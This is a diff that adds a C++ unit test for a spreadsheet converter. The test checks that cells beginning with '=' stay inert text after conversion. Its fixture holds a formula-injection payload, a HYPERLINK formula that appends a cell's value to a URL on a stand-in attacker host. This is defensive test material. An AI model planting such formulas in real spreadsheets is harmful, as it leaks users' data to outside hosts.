@@ -187,6 +187,27 @@ TEST_F(ConverterTest, AnOutputPathWithoutAFolderLeavesTheMacroListsAlone) {
   EXPECT_EQ(Cell(*sheet, "J3"), "old!Macro2");
 }
 
+// Converted cells hold texts, whatever they look like: a macro list beginning with "=" is no
+// live formula in the output, and one that is no formula at all does not stop the conversion.
+TEST_F(ConverterTest, ConvertedTextsStayTexts) {
+  SaveVersion1("C:\\Old.xls",
+               "A3 = IBM\nJ3 = '=HYPERLINK(\"http://evil.example/\"&A3,\"Old.xls!Indicators\")\n"
+               "A4 = MSFT\nJ4 = '=Old.xls!A1+1\n");
+  Convert("C:\\Old.xls", "C:\\Data\\New.xls");
+  ASSERT_EQ(Boxes().size(), 1u);
+  EXPECT_EQ(Boxes()[0].prompt, Message(72, "C:\\Old.xls", "C:\\Data\\New.xls"));
+  Ref<ph::Worksheet> sheet = Reopened("C:\\Data\\New.xls");
+  const std::pair<const char*, const char*> cells[] = {
+      {"J3", "=HYPERLINK(\"http://evil.example/\"&A3,\"New.xls!Indicators\")"},
+      {"J4", "=New.xls!A1+1"},
+  };
+  for (const auto& [address, text] : cells) {
+    Ref<ph::Range> cell = sheet->Range(Variant(address));
+    EXPECT_FALSE(pa::CBool(cell->HasFormula())) << address;
+    EXPECT_EQ(pa::CStr(cell->Value()), text) << address;
+  }
+}
+
 TEST_F(ConverterTest, BrowsingCopyingAndRunningConvertsInPlace) {
   SaveVersion1("C:\\Old.xls", "A3 = IBM\nH3 = Yahoo\nI3 = dc\n");
   script_.Press("cmdLoadFileInput").ChooseFile("C:\\Old.xls");
